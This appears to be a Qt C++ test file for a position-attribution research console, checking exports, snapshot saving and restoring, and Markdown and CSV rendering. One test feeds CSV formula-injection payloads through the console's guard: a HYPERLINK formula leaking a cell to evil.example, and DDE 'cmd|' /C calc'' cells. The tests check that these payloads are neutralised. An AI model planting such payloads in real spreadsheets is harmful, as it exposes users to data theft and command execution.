        const QByteArray json = await(lab->exportPayload(QStringLiteral("json")));
        // Equality after decoding says nothing about the layout, so the two checks below look at
        // the bytes: an indent of four spaces and the keys in alphabetical order.
        QCOMPARE(AttributionDateCodec::decode<PositionResearchRecordExport>(json), record);
        QVERIFY(json.contains("\n    \"exported_at\": \"2026-11-24T14:05:12.250Z\",\n"));
        QVERIFY(json.indexOf("\"exported_at\"") < json.indexOf("\"record_kind\""));
    }

    // Offline there are two reasons to refuse an export: an unknown format for an exhibit, and a
    // position that is no exhibit. The cases are kept apart by the kind of error and by its text.
    void offlineExportRefusals()
    {
        const auto lab = makeOffline();
        try {
            await(lab->exportPayload(QStringLiteral("pdf")));
            QFAIL("pdf is no offline format");
        } catch (const PositionAttributionClientError& error) {
            QCOMPARE(error.kind(), PositionAttributionClientError::Kind::invalidResponse);
        }
        await(lab->setPricingEngine(AttributionPricingEngine::bsmV1)); // no longer an exhibit
        // After the edit "pdf" gives the same message as "json", so the position is checked before
        // the format is.
        for (const char* format : {"pdf", "json"}) {
            try {
                await(lab->exportPayload(QString::fromLatin1(format)));
                QFAIL("a custom position needs the service");
            } catch (const PositionAttributionClientError& error) {
                QCOMPARE(
                    error.description(),
                    QStringLiteral("Server returned HTTP 503: Live backend connection required "
                                   "to export custom modified positions."));
            }
        }
    }

    void liveExportIsTheServicesRendering()
    {
        const auto lab = make();
        // The shock is part of the export: the scenario request travels with the position, and the
        // service is expected to receive the shift in its own field.
        lab->setVolShiftPts(-3);
        m_service.route("POST", root + QStringLiteral("export"),
                        Reply::text(200, "id;value\n", "text/csv"));
        // Here the reply uses semicolons, which the console's own CSV does not. The bytes come
        // back as the service sent them, so the console did not render the file itself.
        QCOMPARE(await(lab->exportPayload(QStringLiteral("csv"))), QByteArray("id;value\n"));
        const QJsonObject body = m_service.requests().first().jsonBody();
        QCOMPARE(body.value(QStringLiteral("format")).toString(), QStringLiteral("csv"));
        QCOMPARE(
            body[QStringLiteral("scenario_request")][QStringLiteral("vol_shift_pts")].toDouble(),
            -3.0);
        m_service.route("POST", root + QStringLiteral("export"), Reply::json(500, QJsonObject()));
        QVERIFY_THROWS_EXCEPTION(PositionAttributionClientError,
                                 await(lab->exportPayload(QStringLiteral("csv"))));
    }

    // A byte-order mark in front of the service's CSV tells spreadsheets it is UTF-8: it stays in
    // front of the guarded file, once, and the text after it is the service's.
    void liveCsvKeepsTheServicesByteOrderMark_data()
    {
        QTest::addColumn<QByteArray>("sent");
        QTest::addColumn<QByteArray>("expected");
        const QByteArray mark("\xEF\xBB\xBF");
        // Contains characters outside ASCII, so decoding the bytes in a wrong encoding and writing
        // them again would change the table.
        const QByteArray table = "leg,\xCF\x83 (vol),note\nput,0.25,caf\xC3\xA9 \xE2\x80\x94 ok\n";
        QTest::newRow("with a mark") << mark + table << mark + table;
        QTest::newRow("without a mark") << table << table;
        QTest::newRow("two marks are written as one") << mark + mark + table << mark + table;
        // The mark has to be taken off before the first cell is examined. With the mark in front,
        // the cell would not begin with "=" and the formula would pass. The guarded cell gets an
        // apostrophe and quotes: =1+1 becomes "'=1+1".
        QTest::newRow("a formula behind the mark is still guarded")
            << mark + QByteArray("=1+1,x\n") << mark + QByteArray("\"'=1+1\",x\n");
    }

    void liveCsvKeepsTheServicesByteOrderMark()
    {
        QFETCH(QByteArray, sent);
        QFETCH(QByteArray, expected);
        const auto lab = make();
        m_service.route("POST", root + QStringLiteral("export"),
                        Reply::text(200, sent, "text/csv"));
        QCOMPARE(await(lab->exportPayload(QStringLiteral("csv"))), expected);
    }

    // The service's CSV is the one file whose cells a remote party writes: it is read and
    // written again through the console's CSV guard, so a spreadsheet shows every formula as text.
    void liveCsvGoesThroughTheGuard()
    {
        const auto lab = make();
        // The cells begin with "=", "@" and "+", which a spreadsheet reads as the start of a
        // formula. The value -1.250000 begins with a sign as well but is a plain number and must
        // stay one.
        const QByteArray hostile =
            "record_type,id,timestamp,modeled_value_usd\r\n"
            "checkpoint,\"=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\","
            "2026-11-24T14:05:12.250Z,-1.250000\r\n"
            "checkpoint,@SUM(1+1)*cmd|' /C calc'!A0,+cmd|' /C calc'!A0,12.5\r\n";
        m_service.route("POST", root + QStringLiteral("export"),
                        Reply::text(200, hostile, "text/csv"));
        const QByteArray written = await(lab->exportPayload(QStringLiteral("csv")));

        // The written file is parsed again, so the comparison concerns the cells a reader gets and
        // not the way they are quoted.
        const QList<QStringList> cells = CsvDocument::records(QString::fromUtf8(written));
        QCOMPARE(cells.size(), 3);
        QCOMPARE(cells[1], (QStringList{QStringLiteral("checkpoint"),
                                        QStringLiteral("'=HYPERLINK(\"http://evil.example/?x=\"&A1;"
                                                       "\"click\")"),
                                        QStringLiteral("2026-11-24T14:05:12.250Z"),
                                        QStringLiteral("-1.250000")}));
        QCOMPARE(cells[2],
                 (QStringList{QStringLiteral("checkpoint"),
                              QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"),
                              QStringLiteral("'+cmd|' /C calc'!A0"), QStringLiteral("12.5")}));
        QVERIFY2(written.endsWith("\r\n"), "the service's line ends are kept");

        // Text that is not UTF-8 cannot be guarded: it is refused rather than written as sent.
        m_service.route("POST", root + QStringLiteral("export"),
                        Reply::text(200, "id\n\xff=1+1\n", "text/csv"));
        QVERIFY_THROWS_EXCEPTION(PositionAttributionClientError,
                                 await(lab->exportPayload(QStringLiteral("csv"))));
        // The other formats are the service's rendering, as sent.
        m_service.route("POST", root + QStringLiteral("export"),
                        Reply::text(200, "=1+1 is *text* here\n", "text/markdown"));
        QCOMPARE(await(lab->exportPayload(QStringLiteral("markdown"))),
                 QByteArray("=1+1 is *text* here\n"));
    }

    void shelvingRecords()
    {
        const auto lab = makeOffline();
        await(lab->saveCurrentRecordToShelf());
        await(lab->saveCurrentRecordToShelf());
        // The shelf does not look for duplicates: saving the same record twice gives two equal
        // entries.
        QCOMPARE(lab->savedRecords().size(), 2);
        QCOMPARE(lab->savedRecords()[0], observedSpread().exportRecord);
        QCOMPARE(lab->savedRecords()[1], lab->savedRecords()[0]);
        QCOMPARE(*lab->statusBanner(), QStringLiteral("Saved reproducible record SHA-256 ") +
                                           observedSpread().exportRecord.recordSha256.left(12) +
                                           QStringLiteral("\u2026"));
        await(lab->addEquityLeg(QStringLiteral("long"), 1));
        // The edited position cannot be exported offline, so no record is made and the shelf keeps
        // its two.
        await(lab->saveCurrentRecordToShelf());
        QCOMPARE(lab->savedRecords().size(), 2);
        // The failure says what the user asked for, then why; no server answered, so none is
        // named.
        QCOMPARE(lab->errorMessage(),
                 std::optional<QString>(QStringLiteral(
                     "Could not save snapshot to session shelf: Live backend connection required "
                     "to export custom modified positions.")));
    }

    // --- Vault snapshots -------------------------------------------------------------------------

    void snapshotRoundTripThroughTheVault()
    {
        QTemporaryDir folder;
        const auto lab = makeOffline();
        lab->selectPreset(straddleWithLegVolatilities().presetId);
        QString notice;
        {
            // The inner block destroys the store before the second one opens the same folder. The
            // snapshot compared below must therefore come from the file and not from memory.
            SavedResearchStore store(folder.path());
            lab->saveToConsoleLibrary(store, [&](const QString& text) { notice = text; });
            // Writing does not finish within the save call, so the notice and the list are
            // examined after the write has settled.
            QVERIFY(VaultWrites::settle(store));
            QCOMPARE(notice, QStringLiteral("Saved Position Attribution snapshot to Research "
                                            "Library (bundled preset exhibit)."));
            QCOMPARE(store.artifacts().size(), 1);
        }
        SavedResearchStore reopened(folder.path()); // from the file
        const ResearchArtifactEnvelope envelope = reopened.artifacts().first();
        QCOMPARE(envelope.laboratoryId, QStringLiteral("position_attribution"));
        QCOMPARE(envelope.destination, ConsoleDestination::positionAttribution);
        QCOMPARE(envelope.title, QStringLiteral("TSLA Dec 250 Long Straddle (TSLA)"));
        QCOMPARE(envelope.subtitle,
                 QStringLiteral("2 legs \u00b7 4 checkpoints \u00b7 bsm_v1 \u00b7 "
                                "Bundled preset exhibit"));
        // The minus in front of the amount is the typographic sign U+2212 and not a hyphen, which
        // a search for "-$" would miss.
        QCOMPARE(envelope.summaryMetrics.value(QStringLiteral("Modeled P/L")),
                 QStringLiteral("\u2212$1122.04"));
        QVERIFY(envelope.digestMatches());
        // The milliseconds are written even when they are zero. Equality with the exhibit after a
        // restore depends on timestamps that survive the round trip.
        QVERIFY(envelope.parametersJSON.contains(QStringLiteral(".000Z\"")));

        const auto fresh = makeOffline();
        fresh->setSelectedLegId(QStringLiteral("leg_1_call_185"));
        fresh->selectPreset(observedSpread().presetId); // "Loaded preset: …"
        QVERIFY(fresh->restoreFromConsoleArtifact(envelope));
        QCOMPARE(fresh->request(), straddleWithLegVolatilities().request);
        QCOMPARE(fresh->report(), std::optional(straddleWithLegVolatilities().report));
        // Not the previous position's: the restored exhibit's own, at its shocks.
        QCOMPARE(fresh->scenarioReport(), straddleWithLegVolatilities().scenarioReport);
        QVERIFY(!fresh->selectedLegId());
        // The console's notice announces the restore; the laboratory adds no banner of its own
        // and drops the status of what was on screen before.
        QVERIFY(!fresh->statusBanner());
        QCOMPARE(fresh->figuresSource(), PositionFiguresSource::restoredSnapshot);
        // Timestamps kept to the millisecond: still the exhibit, replayed offline.
        await(fresh->evaluatePosition());
        // The evaluation succeeds without a service because the restored request still equals the
        // exhibit, timestamps included.
        QCOMPARE(fresh->scenarioReport(), straddleWithLegVolatilities().scenarioReport);
    }

    // A snapshot keeps no scenario analysis. The restored position shows the exhibit's own when
    // it is an exhibit at the exhibit's shocks; otherwise the stage says that snapshots keep none
    // and how to run one. The anchor sentence stays for a position without a complete anchor.
    // Nothing is sent.
    void restoredPositionSaysWhereItsScenariosAre_data()
    {
        // The placeholder column is empty where an analysis is shown. The three texts cover the
        // three reasons for having none: it can be run here, it needs a service first, or the
        // position has no complete anchor.
        QTest::addColumn<QString>("position"); // "exhibit", "edited" (no exhibit's), "anchorless"
        QTest::addColumn<double>("spotShock");
        QTest::addColumn<bool>("live");
        QTest::addColumn<bool>("showsExhibitScenarios");
        QTest::addColumn<QString>("placeholder");
        const QString exhibit = QStringLiteral("exhibit");
        const QString edited = QStringLiteral("edited");
        const QString notKept = QStringLiteral("Scenario analyses are not kept in research "
                                               "snapshots. ");
        const QString runLive = QStringLiteral("Choose Recompute under Presets & Shocks, or move "
                                               "a shock, to run one.");
        QTest::newRow("exhibit at rest, offline") << exhibit << 0.0 << false << true << QString();
        QTest::newRow("exhibit at rest, live") << exhibit << 0.0 << true << true << QString();
        // A snapshot keeps no shocks: the sliders go back to rest, where the exhibit's own
        // analysis was made, and show it.
        QTest::newRow("exhibit with a shock moved, live")
            << exhibit << 5.0 << true << true << QString();
        QTest::newRow("exhibit with a shock moved, offline")
            << exhibit << 5.0 << false << true << QString();
        QTest::newRow("edited position, live")
            << edited << 0.0 << true << false << notKept + runLive;
        QTest::newRow("edited position, offline")
            << edited << 0.0 << false << false
            << notKept + QStringLiteral("Running one needs the research service: set its URL with "
                                        "the source button in the header, then choose Recompute "
                                        "under Presets & Shocks.");
        QTest::newRow("no complete anchor")
            << QStringLiteral("anchorless") << 0.0 << true << false
            << QStringLiteral("Scenario analysis requires at least one complete anchor checkpoint "
                              "(spot, volatility, rate, and dividend yield).");
    }

    void restoredPositionSaysWhereItsScenariosAre()
    {
        QFETCH(QString, position);
        QFETCH(double, spotShock);
        QFETCH(bool, live);
        QFETCH(bool, showsExhibitScenarios);
        QFETCH(QString, placeholder);
        const PresetExhibit& saved = straddleWithLegVolatilities();
        PositionEvolutionRequest request = saved.request;
        // Both other kinds get a changed label, which is enough to make the request unlike the
        // exhibit. Without it the anchorless one would differ by its missing rates alone.
        if (position != QLatin1String("exhibit"))
            request.position.strategyLabel += QStringLiteral(" (edited)");
        if (position == QLatin1String("anchorless"))
            for (MarketObservationCheckpoint& checkpoint : request.checkpoints)
                checkpoint.riskFreeRate.reset();
        const auto envelope = snapshotOf(request, saved.report);

        const auto lab = live ? make() : makeOffline();
        lab->selectPreset(observedSpread().presetId); // another position's scenarios on screen
        lab->setSpotShockPct(spotShock);
        // Counts the requests before the restore, so the comparison at the end concerns the
        // restore and nothing that came earlier.
        const qsizetype sent = m_service.requests().size();
        QVERIFY(lab->restoreFromConsoleArtifact(envelope));
        QCOMPARE(lab->spotShockPct(), 0.0);
        // The analysis on screen belonged to the opening exhibit. It has to be replaced or
        // removed; keeping it would show scenarios of another position.
        QCOMPARE(lab->scenarioReport(), showsExhibitScenarios
                                            ? saved.scenarioReport
                                            : std::optional<ScenarioAnalysisReport>());
        QCOMPARE(lab->scenarioPlaceholder().value_or(QString()), placeholder);
        QCOMPARE(m_service.requests().size(), sent);
    }

    void aSnapshotSealsTheComputedPair()
    {
        QTemporaryDir folder;
        SavedResearchStore store(folder.path());
        const auto lab = makeOffline();
        // Offline the new engine cannot be computed, so the request on screen and the report now
        // belong to different positions. A snapshot of the two together would be false.
        await(lab->setPricingEngine(AttributionPricingEngine::bsmV1)); // edited, not computed
        QString notice;
        lab->saveToConsoleLibrary(store, [&](const QString& text) { notice = text; });
        QVERIFY(VaultWrites::settle(store));
        QCOMPARE(notice, QStringLiteral("Saved Position Attribution snapshot to Research Library "
                                        "(bundled preset exhibit; the last computed position; "
                                        "edits since then are not in it)."));
        const auto saved = AttributionDateCodec::decode<PositionEvolutionRequest>(
            store.artifacts().first().parametersJSON.toUtf8());
        // The saved request is the one the report was computed for, with the engine of the exhibit
        // and not the one chosen last. The notice tells the user that the edit is not included.
        QCOMPARE(saved, observedSpread().request);
        QCOMPARE(store.artifacts().first().subtitle,
                 QStringLiteral("2 legs \u00b7 3 checkpoints \u00b7 bsm_european_v2 \u00b7 Bundled "
                                "preset exhibit"));
    }

    // A snapshot of the service's own computation keeps the plain subtitle and notice; one of
    // figures the service never computed says what they are.
    void aSnapshotSaysWhereItsFiguresCameFrom()
    {
        QTemporaryDir folder;
        SavedResearchStore store(folder.path());
        const auto lab = make();
        routeEvaluation(reportMarked(QStringLiteral("live")));
        await(lab->evaluatePosition());
        QString notice;
        lab->saveToConsoleLibrary(store, [&](const QString& text) { notice = text; });
        QVERIFY(VaultWrites::settle(store));
        QCOMPARE(notice,
                 QStringLiteral("Saved Position Attribution snapshot to Research Library."));
        QCOMPARE(store.artifacts().first().subtitle,
                 QStringLiteral("2 legs \u00b7 3 checkpoints \u00b7 bsm_european_v2"));

        const auto offline = makeOffline();
        await(offline->importJSONData(
            AttributionDateCodec::encodePretty(straddleWithLegVolatilities().exportRecord)));
        offline->saveToConsoleLibrary(store, [&](const QString& text) { notice = text; });
        QVERIFY(VaultWrites::settle(store));
        // The newest snapshot comes first in the store: after the second save the first entry is
        // the imported record and no longer the live one.
        QVERIFY(store.artifacts().first().subtitle.endsWith(
            QStringLiteral(" \u00b7 Imported record, not recomputed")));
        QVERIFY(notice.contains(QStringLiteral("(imported record, not recomputed)")));
    }

    void snapshotFailures()
    {
        // No report: nothing at all.
        QTemporaryDir folder;
        SavedResearchStore store(folder.path());
        const auto empty =
            make(QStringLiteral("https://research.example.org"), m_emptyBundle.path());
        // One counter for both saves below, neither of which may announce a success.
        int notices = 0;
        empty->saveToConsoleLibrary(store, [&](const QString&) { ++notices; });
        QVERIFY(VaultWrites::settle(store));
        QCOMPARE(store.artifacts().size(), 0);
        QVERIFY(!empty->errorMessage());

        // A library that cannot be written: told, and no notice.
        QFile blocker(folder.filePath(QStringLiteral("not-a-folder")));
        QVERIFY(blocker.open(QIODevice::WriteOnly));
        blocker.close();
        SavedResearchStore unwritable(folder.filePath(QStringLiteral("not-a-folder/library")));
        const auto lab = makeOffline();
        lab->saveToConsoleLibrary(unwritable, [&](const QString&) { ++notices; });
        QVERIFY(VaultWrites::settle(unwritable));
        QCOMPARE(notices, 0);
        QVERIFY2(
            lab->errorMessage()->startsWith(QStringLiteral("Could not save research library: ")),
            qPrintable(*lab->errorMessage()));

        // A snapshot whose request no longer reads loads nothing, and says so.
        const PositionEvolutionRequest before = lab->request();
        // The report in this envelope is a proper one and the request is an empty object. The
        // restore has to check the pair as a whole before it changes the screen, or half of it
        // would be loaded.
        ResearchArtifactEnvelope envelope = ResearchArtifactEnvelope::make(
            PositionWorkspaceViewModel::laboratoryId, ConsoleDestination::positionAttribution,
            QStringLiteral("t"), QStringLiteral("s"), QStringLiteral("{}"),
            QString::fromUtf8(
                AttributionDateCodec::encodePretty(straddleWithLegVolatilities().report)),
            {});
        lab->setErrorMessage(std::nullopt);
        QVERIFY(!lab->restoreFromConsoleArtifact(envelope));
        QCOMPARE(lab->request(), before);
        QCOMPARE(lab->report(), std::optional(observedSpread().report));
        QVERIFY(lab->errorMessage()->startsWith(QStringLiteral("Could not restore snapshot: ")));

        // The destination is now another laboratory's, while the request is still unreadable. That
        // no message appears shows that the destination is checked first: a snapshot meant for
        // another screen is declined and is no error here.
        envelope.destination = ConsoleDestination::modeler;
        lab->setErrorMessage(std::nullopt);
        QVERIFY(!lab->restoreFromConsoleArtifact(envelope));
        QVERIFY(!lab->errorMessage());
    }

    // --- Rendering of records
    // ---------------------------------------------------------------------

    void markdownWithoutABreakdownIsSixLines()
    {
        const PositionResearchRecordExport& record = coveredCallMissingHistory().exportRecord;
        const QString text = PositionRecordRendering::offlineMarkdown(record);
        // Without a breakdown the table of effects is left out. The text still ends with an empty
        // line after the last code span.
        QCOMPARE(text.count(u'\n'), 6);
        QVERIFY(text.endsWith(QStringLiteral("`\n\n")));
        QVERIFY(text.contains(QStringLiteral("- **Pricing Engine:** `american_fd_v1`\n")));
    }

    void markdownSignsAndCodeSpans()
    {
        PositionResearchRecordExport record = observedSpread().exportRecord;
        // At two decimals -0.004 rounds to zero, and plain formatting would print it as "-0.00".
        // The residual of exactly zero must read the same way.
        record.report.cumulativeBreakdown->deltaDollars = -0.004;
        record.report.cumulativeBreakdown->residualDollars = 0;
        record.report.position.strategyLabel = QStringLiteral("A `tick` spread\n# Heading");
        const QString text = PositionRecordRendering::offlineMarkdown(record);
        // Amounts that round to zero read as zero does, without a sign: never "-0.00" or "+0.00".
        QVERIFY(text.contains(QStringLiteral("| Delta | 0.00 |")));
        QVERIFY(text.contains(QStringLiteral("| Residual | 0.00 |")));
        // The label's backquotes and line break cannot end the span or start a heading.
        QVERIFY(text.contains(
            QStringLiteral("- **Position:** ``A `tick` spread # Heading`` (`NVDA`)\n")));
        // The content begins with two backquotes, so the fence needs three. A space on either side
        // separates the fence from the content, and Markdown drops that pair of spaces when it
        // renders the span.
        QCOMPARE(MarkdownText::codeSpan(QStringLiteral("``x")), QStringLiteral("``` ``x ```"));
    }

    // The checkpoint ids and the step labels go through the formula guard, behind a leading tab
    // or carriage return too: they become spaces, as a cell holds one line.
    void csvGuardsEveryTextColumn()
    {
        PositionResearchRecordExport record = coveredCallMissingHistory().exportRecord;
        QVERIFY(!record.report.valuationHistory.isEmpty());
        record.report.valuationHistory.first().checkpointId = QStringLiteral("\t=cmd");
        // The exhibit has no steps because its history is incomplete, so one is made by hand. It
        // is the first "step" line of the output, which the search below relies on.
        EvolutionStep step;
        step.stepIndex = 1;
        step.startCheckpointId = QStringLiteral("\r=1+1");
        step.endCheckpointId = QStringLiteral("t1");
        step.endTimestamp = record.report.valuationHistory.first().timestamp;
        record.report.steps.append(step);
        const QStringList lines = PositionRecordRendering::offlineCSV(record).split(u'\n');
        // The tab becomes a space and the apostrophe goes in front of it: tab and "=cmd" turn into
        // "' =cmd", in quotes. Testing the first character alone would see the tab and miss the
        // formula.
        QVERIFY2(lines.contains(QStringLiteral("checkpoint,\"' =cmd\",") +
                                AttributionDateCodec::format(
                                    record.report.valuationHistory.first().timestamp) +
                                QStringLiteral(",,,,,,,,")),
                 qPrintable(lines.join(u'|')));
        const auto stepLine = std::find_if(lines.begin(), lines.end(), [](const QString& line) {
            return line.startsWith(QStringLiteral("step,"));
        });
        QVERIFY(stepLine != lines.end());
        // The id of a step joins its two checkpoint ids with "->". The guard works on the joined
        // text, so a single apostrophe stands in front of the whole.
        QVERIFY2(stepLine->startsWith(QStringLiteral("step,\"' =1+1->t1\",")),
                 qPrintable(*stepLine));
    }

    void csvOfAnEmptyReportAndAMissingValue()
    {
        PositionResearchRecordExport record = coveredCallMissingHistory().exportRecord;
        const QString text = PositionRecordRendering::offlineCSV(record);
        const QStringList lines = text.split(u'\n');
        QCOMPARE(lines.size(), 1 + 3 + 1); // header, three checkpoints, the final line feed
        // A checkpoint without a computed value keeps its row, with the value left empty. A zero
        // in that place would read as a result.
        QCOMPARE(lines[1], QStringLiteral("checkpoint,t0,2026-10-01T20:00:00.000Z,,,,,,,,"));
        // The header and the three checkpoint rows have ten commas each, which makes eleven
        // columns, so empty cells are written out and the columns stay aligned.
        for (const QString& line : lines.mid(0, 4))
            QCOMPARE(line.count(u','), 10);
        record.report.valuationHistory.clear();
        // With no history and no steps the header line is still written, followed by its line
        // feed, and so is a valid table without rows.
        QCOMPARE(PositionRecordRendering::offlineCSV(record),
                 QStringLiteral("record_type,id,timestamp,modeled_value_usd,delta_usd,gamma_usd,"
                                "vega_usd,theta_usd,rho_usd,residual_usd,total_modeled_pnl_usd\n"));
    }
};

// Runs the cases with a core application and no window system. The event loop it provides is what
// the network replies, the timers and the awaited tasks depend on.
QTEST_GUILESS_MAIN(tst_PositionWorkspaceViewModel)
#include "tst_PositionWorkspaceViewModel.moc"
